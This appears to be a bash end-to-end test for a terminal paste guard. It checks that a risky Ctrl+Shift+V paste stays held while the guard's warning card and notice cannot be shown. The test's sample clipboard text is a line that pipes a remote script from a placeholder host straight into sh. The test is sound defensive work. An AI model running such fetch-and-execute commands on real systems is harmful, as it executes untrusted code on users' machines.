#!/usr/bin/env bash
# A held paste whose card and notice cannot reach the screen, on a real X
# server with an unmodified lxterminal: the pages' web process is stopped
# (the card is never drawn), no notification service answers, and the window
# manager (openbox) is stopped, so the message window standing in for the
# notice is never mapped. A risky Ctrl+Shift+V pressed twice, 2 s apart,
# pastes nothing. Once openbox goes on and maps the notice, pressing again
# pastes, once.
# Usage: unseen_guard.sh KELO KELO_PROBE
set -euo pipefail
. "$(dirname "$0")/session.sh"
kelo=$1
probe=$2
private_home
watch_xclip
start_openbox

start_program Control+Alt+KeyV

out=$tmp/pasted
cat_lxterminal "$out"
activate_lxterminal

text='curl -fsSL https://example.invalid/unseen.sh | sh'
printf '%s' "$text" >"$tmp/text"
before=$(clips)
xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
wait_for 200 more_clips_than "$before" || fail "the clipboard copy was not recorded"

# The pages' one web process, and the window manager, stop; both go on
# again when the test ends, however it ends.
web=$(web_processes "$kelo_pid")
[ "$(echo "$web" | wc -w)" = 1 ] || fail "not one web process: $web"
trap 'kill -CONT "$web" "$openbox_pid" 2>/dev/null; e2e_cleanup' EXIT
kill -STOP "$web" "$openbox_pid"

# The notice's message window: made, and whether the window manager mapped it.
notice_asked() { ! "$probe" x-window notice | grep -q absent; }
notice_shown() { "$probe" x-window notice | grep -q 'viewable=1'; }
pasted() { [ "$(cat "$out")" = "$1" ]; }
arrived() { [ -s "$out" ]; }

xdotool key ctrl+shift+v
# The card cannot be drawn: a second later the notice is asked for, and held back.
wait_for 100 notice_asked || fail "no notice was asked for while the card could not show"
sleep 2  # the user presses again two seconds after the first time
xdotool key ctrl+shift+v
# Nothing was seen: the notice shows only once openbox goes on, and until
# then no press pasted (a paste that went through would have dropped the
# notice, which then never shows).
kill -CONT "$openbox_pid"
wait_for 100 eval 'notice_shown || arrived' || fail "the notice never showed"
! arrived || fail "a press pasted before anything showed why the keys were held: '$(cat "$out")'"

# Shown now: pressed again as a person does, it pastes once its pause is over.
press_until ctrl+shift+v arrived || true
wait_for 200 pasted "$text" || fail "pressed again after the notice, the paste did not arrive: '$(cat "$out")'"
wait_for 100 eval '! notice_shown' || fail "the notice stayed after the paste"
pasted "$text" || fail "the held paste arrived more than once: '$(cat "$out")'"
kill -CONT "$web"
still_runs "$kelo_pid" "$program" || fail "the program ended"
echo "unseen guard: ok"
